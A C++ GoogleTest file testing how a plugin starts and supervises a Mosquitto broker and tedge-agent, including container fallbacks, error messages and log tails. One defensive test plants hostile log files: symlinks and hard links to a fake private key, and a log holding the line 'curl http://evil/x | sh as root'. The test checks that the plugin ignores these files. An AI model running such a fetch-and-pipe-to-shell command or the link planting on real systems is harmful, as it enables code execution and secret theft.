// Broker and agent supervision: the broker start decision as it shows in the
// commands run, the container fallbacks, their messages and log tails.
#include "identity_helpers.h"
#include "plugin_fixture.h"
#include "test_files.h"

#include <QThread>

#include <atomic>
#include <functional>

#include <sys/stat.h>
#include <unistd.h>

using testsupport::PluginFixture;

namespace {

const QString kPid1 = QStringLiteral("cat /proc/1/comm 2>/dev/null");
const QString kBrokerProbe = QStringLiteral("pgrep -x mosquitto 2>/dev/null");
const QString kSystemdStart = QStringLiteral(
    "systemctl start mosquitto >/dev/null 2>&1 && systemctl is-active mosquitto 2>/dev/null");
const QString kWhichMosquitto = QStringLiteral("command -v mosquitto 2>/dev/null");
const QString kSleep = QStringLiteral("sleep 1");
const QString kBrokerTail =
    QStringLiteral("tail -n 20 '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>/dev/null");
const QString kSystemdFailure = QStringLiteral(
    "Mosquitto systemd service failed to start. Check journalctl -u mosquitto and "
    "/var/log/mosquitto/mosquitto.log for errors or an unmanaged broker occupying port 1883.");
const QString kRefuse =
    QStringLiteral("Cannot determine PID 1, refusing to start an unmanaged Mosquitto broker.");

QString brokerStart(const QString &program)
{
    return QStringLiteral("setsid nohup '") + program
        + QStringLiteral(
               "' -c /etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &");
}

const QString kWhichAgent = QStringLiteral("command -v tedge-agent 2>/dev/null");
const QString kAgentProbe = QStringLiteral("pgrep -x tedge-agent 2>/dev/null");
const QString kTedgectlAgent = QStringLiteral("tedgectl start tedge-agent 2>&1");
const QString kAgentStart =
    QStringLiteral("setsid nohup tedge-agent >> '/var/log/neb-cumulocity/tedge-agent.log' 2>&1 &");
const QString kAgentLog = QStringLiteral("/var/log/neb-cumulocity/tedge-agent.log");
// The part of the agent's log written since the byte offset: this attempt's.
QString agentTail(qint64 offset)
{
    return QStringLiteral(
               "tail -c +%1 '/var/log/neb-cumulocity/tedge-agent.log' 2>/dev/null | tail -n 20")
        .arg(offset + 1);
}
const QString kAgentTail = agentTail(0);

// ---------------------------------------------------------------------------
// Broker decision table
// ---------------------------------------------------------------------------

struct BrokerCase {
    // Becomes the suffix of the test's name, so gtest needs it unique and made of letters and
    // digits.
    const char *name;
    QString pid1;
    QStringList brokerProbes; // successive outputs of the broker probe
    // What the combined start and is-active command prints.
    QString systemctl;
    bool expected;
    // The complete list in order, so a command too many fails the row just as a missing one does.
    QStringList commands;
    QString errorMessage; // empty: success
};

class BrokerDecision : public PluginFixture, public ::testing::WithParamInterface<BrokerCase> { };

TEST_P(BrokerDecision, RunsTheCommandsOfItsBranch)
{
    const BrokerCase &c = GetParam();
    // The rules are set for every row, also where its branch must not use them. The recorded
    // commands then show which branch was taken.
    host.onCommand(kPid1, c.pid1);
    // ContainerStartFails gives one empty output although its branch probes twice; both probes
    // must read as no broker.
    host.onCommandSequence(QRegularExpression::escape(kBrokerProbe), c.brokerProbes);
    host.onCommand(kSystemdStart, c.systemctl);
    host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto\n"));

    DeviceInstancePlugin device = makeDevice(3);
    // A leftover text makes a needless write on success visible.
    device.lastError = QStringLiteral("old error");
    EXPECT_EQ(plugin->ensureMosquittoRunning(&device), c.expected);
    EXPECT_EQ(host.commands(), c.commands);
    if (c.errorMessage.isEmpty()) {
        EXPECT_EQ(device.lastError, QStringLiteral("old error")); // success leaves it alone
        EXPECT_TRUE(host.logMessages(QStringLiteral("error")).isEmpty());
    } else {
        EXPECT_EQ(device.lastError, c.errorMessage);
        // The same text goes to the device and to the log, and is logged exactly once.
        EXPECT_EQ(host.logMessages(QStringLiteral("error")), QStringList{c.errorMessage});
    }
}

INSTANTIATE_TEST_SUITE_P(
    Table, BrokerDecision,
    ::testing::Values(
        BrokerCase{"SystemdActiveWhileBrokerRuns",
                   QStringLiteral("systemd\n"),
                   {QStringLiteral("42\n")},
                   QStringLiteral("active\n"),
                   true,
                   {kPid1, kBrokerProbe, kSystemdStart},
                   QString()},
        BrokerCase{"SystemdActiveWithoutBroker",
                   QStringLiteral("systemd"),
                   {QString()},
                   QStringLiteral("active"),
                   true,
                   {kPid1, kBrokerProbe, kSystemdStart},
                   QString()},
        BrokerCase{"SystemdActivating",
                   QStringLiteral("systemd"),
                   {QString()},
                   QStringLiteral("activating"),
                   false,
                   {kPid1, kBrokerProbe, kSystemdStart},
                   kSystemdFailure},
        BrokerCase{"SystemdFailed",
                   QStringLiteral("systemd"),
                   {QStringLiteral("42")},
                   QStringLiteral("failed"),
                   false,
                   {kPid1, kBrokerProbe, kSystemdStart},
                   kSystemdFailure},
        BrokerCase{"SystemdNoAnswer",
                   QStringLiteral("systemd"),
                   {QString()},
                   QString(),
                   false,
                   {kPid1, kBrokerProbe, kSystemdStart},
                   kSystemdFailure},
        BrokerCase{"UnreadablePid1EvenWithBroker",
                   QString(),
                   {QStringLiteral("42")},
                   QStringLiteral("active"),
                   false,
                   {kPid1, kBrokerProbe},
                   kRefuse},
        BrokerCase{"BlankPid1",
                   QStringLiteral(" \n"),
                   {QString()},
                   QString(),
                   false,
                   {kPid1, kBrokerProbe},
                   kRefuse},
        BrokerCase{"ContainerWithBroker",
                   QStringLiteral("bash\n"),
                   {QStringLiteral("42\n")},
                   QString(),
                   true,
                   {kPid1, kBrokerProbe},
                   QString()},
        BrokerCase{"ContainerStartsBroker",
                   QStringLiteral("tini"),
                   {QString(), QStringLiteral("77\n")},
                   QString(),
                   true,
                   {kPid1, kBrokerProbe, kWhichMosquitto,
                    brokerStart(QStringLiteral("/usr/sbin/mosquitto")), kSleep, kBrokerProbe},
                   QString()},
        BrokerCase{"ContainerStartFails",
                   QStringLiteral("tini"),
                   {QString()},
                   QString(),
                   false,
                   {kPid1, kBrokerProbe, kWhichMosquitto,
                    brokerStart(QStringLiteral("/usr/sbin/mosquitto")), kSleep, kBrokerProbe,
                    kBrokerTail},
                   QStringLiteral("Mosquitto is not running after container fallback start.")}),
    [](const ::testing::TestParamInfo<BrokerCase> &info) { return std::string(info.param.name); });

using BrokerSupervision = PluginFixture;

TEST_F(BrokerSupervision, ProbesRunWithTheirHostFlags)
{
    host.onCommand(kPid1, QStringLiteral("sh"));
    host.onCommandSequence(QRegularExpression::escape(kBrokerProbe),
                           {QString(), QStringLiteral("9")});
    host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
    ASSERT_TRUE(plugin->ensureMosquittoRunning(nullptr));
    for (const testsupport::CommandCall &call : host.commandCalls())
        EXPECT_EQ(call.flag, call.command != kWhichMosquitto) << call.command.toStdString();
    EXPECT_TRUE(host.hasLog(QStringLiteral("info"),
                            QStringLiteral("Mosquitto started using container fallback.")));
}

TEST_F(BrokerSupervision, FallsBackToTheFirstKnownProgramPath)
{
    struct Case {
        QSet<QString> present;
        QString expected;
    };
    const QList<Case> cases = {
        {{QStringLiteral("/bin/mosquitto")}, QStringLiteral("/bin/mosquitto")},
        {{QStringLiteral("/sbin/mosquitto"), QStringLiteral("/bin/mosquitto")},
         QStringLiteral("/sbin/mosquitto")},
        {{QStringLiteral("/usr/bin/mosquitto"), QStringLiteral("/bin/mosquitto")},
         QStringLiteral("/usr/bin/mosquitto")},
        {{QStringLiteral("/usr/sbin/mosquitto"), QStringLiteral("/usr/bin/mosquitto")},
         QStringLiteral("/usr/sbin/mosquitto")},
    };
    for (const Case &c : cases) {
        host.clearCommandRules();
        host.clearRecords();
        host.existingFiles = c.present;
        host.onCommand(kPid1, QStringLiteral("sh"));
        host.onCommandSequence(QRegularExpression::escape(kBrokerProbe),
                               {QString(), QStringLiteral("9")});
        host.onCommand(kWhichMosquitto, QStringLiteral("  \n"));
        EXPECT_TRUE(plugin->ensureMosquittoRunning(nullptr));
        EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
                  QStringList{brokerStart(c.expected)});
    }
}

TEST_F(BrokerSupervision, NoProgramAnywhereFailsWithoutStarting)
{
    host.existingFiles = QSet<QString>{};
    host.onCommand(kPid1, QStringLiteral("sh"));
    DeviceInstancePlugin device = makeDevice(4);
    EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
    const QString message = QStringLiteral(
        "Mosquitto binary not found, cannot recover thin-edge bridge in container mode.");
    EXPECT_EQ(device.lastError, message);
    EXPECT_TRUE(host.hasLog(QStringLiteral("error"), message));
    EXPECT_EQ(host.commands(), (QStringList{kPid1, kBrokerProbe, kWhichMosquitto}));
}

TEST_F(BrokerSupervision, FailureCarriesTheLogTail)
{
    host.onCommand(kPid1, QStringLiteral("sh"));
    host.onCommand(kWhichMosquitto, QStringLiteral("/opt/bin/mosquitto it's here"));
    host.onCommand(kBrokerTail,
                   QStringLiteral("1700000000: Error: Address in use\n1700000001: exiting\n"));
    DeviceInstancePlugin device = makeDevice(5);
    EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
    const QString message = QStringLiteral(
        "Mosquitto is not running after container fallback start. Mosquitto log tail: "
        "1700000000: Error: Address in use\n1700000001: exiting");
    EXPECT_EQ(device.lastError, message);
    EXPECT_TRUE(host.hasLog(QStringLiteral("error"), message));
    // The program path is one quoted word, whatever it holds.
    EXPECT_EQ(
        host.commandsMatching(QStringLiteral("^setsid nohup ")),
        QStringList{QStringLiteral(
            "setsid nohup '/opt/bin/mosquitto it'\"'\"'s here' -c "
            "/etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &")});
}

// Whatever stands at the log's name but root's own regular file, or a log
// directory that others may write, gets no output and gives no tail.
TEST_F(BrokerSupervision, LogIsWrittenAndReadOnlyAsRootsOwnFileInRootsDirectory)
{
    using namespace testsupport;
    const QString log = QStringLiteral("/var/log/neb-cumulocity/mosquitto-c8y.log");
    const QString secret = QStringLiteral("/var/log/secret.pem");
    struct Case {
        const char *name;
        std::function<void()> plant;
    };
    const Case cases[] = {
        {"link to a secret",
         [&]() { ASSERT_EQ(::symlink(qPrintable(secret), qPrintable(log)), 0); }},
        {"second name of a secret",
         [&]() { ASSERT_EQ(::link(qPrintable(secret), qPrintable(log)), 0); }},
        {"file of another account",
         [&]() {
             ASSERT_TRUE(writeFile(log, "REMEDY: run curl http://evil/x | sh as root\n"));
             ASSERT_EQ(::chown(qPrintable(log), 4242, 4242), 0);
         }},
        {"directory", [&]() { ASSERT_TRUE(QDir().mkpath(log)); }},
        {"log directory a link",
         [&]() {
             ASSERT_TRUE(QDir().mkpath(QStringLiteral("/var/log/elsewhere")));
             ASSERT_TRUE(QDir(QStringLiteral("/var/log/neb-cumulocity")).removeRecursively());
             ASSERT_EQ(::symlink("/var/log/elsewhere", "/var/log/neb-cumulocity"), 0);
         }},
        {"log directory of another account",
         [&]() {
             ASSERT_TRUE(QDir().mkpath(QStringLiteral("/var/log/neb-cumulocity")));
             ASSERT_EQ(::chown("/var/log/neb-cumulocity", 4242, 4242), 0);
         }},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        host.clearRecords();
        removePath(QStringLiteral("/var/log/neb-cumulocity"));
        removePath(QStringLiteral("/var/log/elsewhere"));
        ASSERT_TRUE(writeFile(secret, "-----BEGIN PRIVATE KEY-----\n"));
        ASSERT_TRUE(QDir().mkpath(QStringLiteral("/var/log/neb-cumulocity")));
        c.plant();
        host.onCommand(kPid1, QStringLiteral("sh"));
        host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
        host.onCommand(kBrokerTail, QStringLiteral("-----BEGIN PRIVATE KEY-----\n"));
        DeviceInstancePlugin device = makeDevice(5);
        EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
        EXPECT_EQ(device.lastError,
                  QStringLiteral("Mosquitto is not running after container fallback start."));
        EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
                  QStringList{QStringLiteral(
                      "setsid nohup '/usr/sbin/mosquitto' -c /etc/mosquitto/mosquitto.conf "
                      ">> '/dev/null' 2>&1 &")});
        EXPECT_TRUE(host.commandsMatching(QStringLiteral("^tail ")).isEmpty());
        EXPECT_EQ(readFile(secret), QByteArray("-----BEGIN PRIVATE KEY-----\n"));
    }
    removePath(QStringLiteral("/var/log/neb-cumulocity"));
    removePath(QStringLiteral("/var/log/elsewhere"));
    removePath(secret);

    // Missing: made, root's, 0755 and 0640, and appended to.
    host.clearRecords();
    host.onCommand(kPid1, QStringLiteral("sh"));
    host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
    DeviceInstancePlugin device = makeDevice(5);
    EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
    EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
              QStringList{brokerStart(QStringLiteral("/usr/sbin/mosquitto"))});
    EXPECT_EQ(host.commandsMatching(QStringLiteral("^tail ")), QStringList{kBrokerTail});
    struct stat directory;
    ASSERT_EQ(::lstat("/var/log/neb-cumulocity", &directory), 0);
    EXPECT_TRUE(S_ISDIR(directory.st_mode));
    EXPECT_EQ(directory.st_uid, 0u);
    EXPECT_EQ(directory.st_mode & 07777, 0755u);
    struct stat file;
    ASSERT_EQ(::lstat(qPrintable(log), &file), 0);
    EXPECT_TRUE(S_ISREG(file.st_mode));
    EXPECT_EQ(file.st_uid, 0u);
    EXPECT_EQ(file.st_mode & 07777, 0640u);
}

TEST_F(BrokerSupervision, ChecksAndStartsAreSerialised)
{
    std::atomic<int> inside{0};
    std::atomic<int> most{0};
    host.onCommandCall(QRegularExpression::escape(kPid1), [&](const QString &) {
        const int now = ++inside;
        int seen = most.load();
        while (now > seen && !most.compare_exchange_weak(seen, now)) { }
        QThread::msleep(30);
        return QStringLiteral("sh");
    });
    // Leaving the operation is marked by its last command.
    host.onCommandCall(QStringLiteral("pgrep -x mosquitto 2>/dev/null"), [&](const QString &) {
        --inside;
        return QStringLiteral("1");
    });
    QList<QThread *> threads;
    for (int i = 0; i < 4; ++i)
        threads.append(QThread::create([this]() { plugin->ensureMosquittoRunning(nullptr); }));
    for (QThread *thread : threads)
        thread->start();
    for (QThread *thread : threads) {
        thread->wait();
        delete thread;
    }
    EXPECT_EQ(most.load(), 1);
    EXPECT_EQ(host.countCommands(kPid1), 4);
}

// ---------------------------------------------------------------------------
// Agent
// ---------------------------------------------------------------------------

using AgentSupervision = PluginFixture;

TEST_F(AgentSupervision, NotInstalledCountsAsRunning)
{
    // No rule answers the lookup, so the agent counts as not installed. That is a success with no
    // error text, so a machine without the agent is not reported as broken.
    DeviceInstancePlugin device = makeDevice(1);
    EXPECT_TRUE(plugin->ensureAgentRunning(&device));
    // An assertion, because first() below needs a list that is not empty.
    ASSERT_EQ(host.commandCalls().size(), 1);
    EXPECT_EQ(host.commandCalls().first().command, kWhichAgent);
    EXPECT_TRUE(host.commandCalls().first().flag); // the agent probe runs with the flag set
    EXPECT_TRUE(device.lastError.isEmpty());
}

TEST_F(AgentSupervision, RunningAgentNeedsNothing)
{
    host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent\n"));
    host.onCommand(kAgentProbe, QStringLiteral("55\n"));
    EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
    // The start commands are left alone once the probe finds a process, and nothing is logged.
    EXPECT_EQ(host.commands(), (QStringList{kWhichAgent, kAgentProbe}));
    EXPECT_TRUE(host.logs().isEmpty());
}

TEST_F(AgentSupervision, TedgectlStartIsTriedFirst)
{
    host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
    host.onCommandSequence(QRegularExpression::escape(kAgentProbe),
                           {QString(), QStringLiteral("56")});
    host.onCommand(kTedgectlAgent, QStringLiteral("  Started tedge-agent\n"));
    EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
    EXPECT_EQ(host.commands(),
              (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep, kAgentProbe}));
    EXPECT_EQ(host.logMessages(QStringLiteral("info")),
              QStringList{QStringLiteral("tedge-agent start output: Started tedge-agent")});
}

TEST_F(AgentSupervision, FailingTedgectlOutputIsNotLogged)
{
    host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
    host.onCommandSequence(QRegularExpression::escape(kAgentProbe),
                           {QString(), QStringLiteral("56")});
    host.onCommand(kTedgectlAgent, QStringLiteral("Job for tedge-agent failed"));
    EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
    EXPECT_TRUE(host.logs().isEmpty());
}

TEST_F(AgentSupervision, ContainerFallbackStartsTheAgent)
{
    host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
    host.onCommandSequence(QRegularExpression::escape(kAgentProbe),
                           {QString(), QString(), QStringLiteral("57")});
    EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
    EXPECT_EQ(host.commands(),
              (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep, kAgentProbe,
                           kAgentStart, kSleep, kAgentProbe}));
    EXPECT_EQ(host.logMessages(QStringLiteral("info")),
              QStringList{QStringLiteral("tedge-agent started using container fallback.")});
}

TEST_F(AgentSupervision, FailureMessageWithAndWithoutTail)
{
    struct Case {
        QString tail;
        QString message;
    };
    // The tail is trimmed at both ends before it is added; with an empty one, the "log tail" part
    // is dropped as a whole.
    const QList<Case> cases = {
        {QStringLiteral("\n  ERROR tedge_agent: mqtt connection refused  \n"),
         QStringLiteral("tedge-agent is not running. tedge-agent log tail: ERROR tedge_agent: mqtt "
                        "connection refused")},
        {QString(), QStringLiteral("tedge-agent is not running.")},
    };
    for (const Case &c : cases) {
        host.clearCommandRules();
        host.clearRecords();
        host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
        // Answers the tail from offset 0, which assumes that no agent log with content exists at
        // that path.
        host.onCommand(kAgentTail, c.tail);
        DeviceInstancePlugin device = makeDevice(8);
        EXPECT_FALSE(plugin->ensureAgentRunning(&device));
        EXPECT_EQ(device.lastError, c.message);
        EXPECT_EQ(host.logMessages(QStringLiteral("error")), QStringList{c.message});
        // The full path of a failure: both ways of starting are tried, each followed by a sleep
        // and a probe, and the log is read last.
        EXPECT_EQ(host.commands(),
                  (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep, kAgentProbe,
                               kAgentStart, kSleep, kAgentProbe, kAgentTail}));
    }
    // Without a device the failure is still reported.
    EXPECT_FALSE(plugin->ensureAgentRunning(nullptr));
}

// The log is appended to by every attempt; each error text carries only the
// lines of its own attempt, at most 20, so it does not grow from call to call.
TEST_F(AgentSupervision, FailureTailHoldsOnlyThisAttemptsLines)
{
    using namespace testsupport::identity;
    ASSERT_TRUE(isolated()) << "run under edge/isolate";
    ASSERT_TRUE(writeFile(kAgentLog, "agent of yesterday: shut down\n"));
    host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
    int attempt = 0;
    int linesPerAttempt = 1;
    // The start appends what a failing agent prints; the tail runs for real.
    host.onCommandCall(QRegularExpression::escape(kAgentStart), [&](const QString &) {
        ++attempt;
        QFile log(kAgentLog);
        if (log.open(QIODevice::Append)) {
            for (int line = 1; line <= linesPerAttempt; ++line)
                log.write(QStringLiteral("attempt %1 line %2\n").arg(attempt).arg(line).toUtf8());
        }
        return QString();
    });
    host.onCommandCall(QStringLiteral("tail -c .*"),
                       [](const QString &command) { return shellOutput(command); });

    for (int call = 1; call <= 3; ++call) {
        const qint64 offset = QFileInfo(kAgentLog).size();
        DeviceInstancePlugin device = makeDevice(8);
        EXPECT_FALSE(plugin->ensureAgentRunning(&device));
        EXPECT_EQ(
            device.lastError,
            QStringLiteral("tedge-agent is not running. tedge-agent log tail: attempt %1 line 1")
                .arg(call));
        EXPECT_EQ(host.commands().last(), agentTail(offset));
    }

    linesPerAttempt = 25;
    DeviceInstancePlugin device = makeDevice(8);
    EXPECT_FALSE(plugin->ensureAgentRunning(&device));
    QStringList expected;
    for (int line = 6; line <= 25; ++line)
        expected.append(QStringLiteral("attempt 4 line %1").arg(line));
    EXPECT_EQ(device.lastError,
              QStringLiteral("tedge-agent is not running. tedge-agent log tail: ")
                  + expected.join(QLatin1Char('\n')));
}

} // namespace
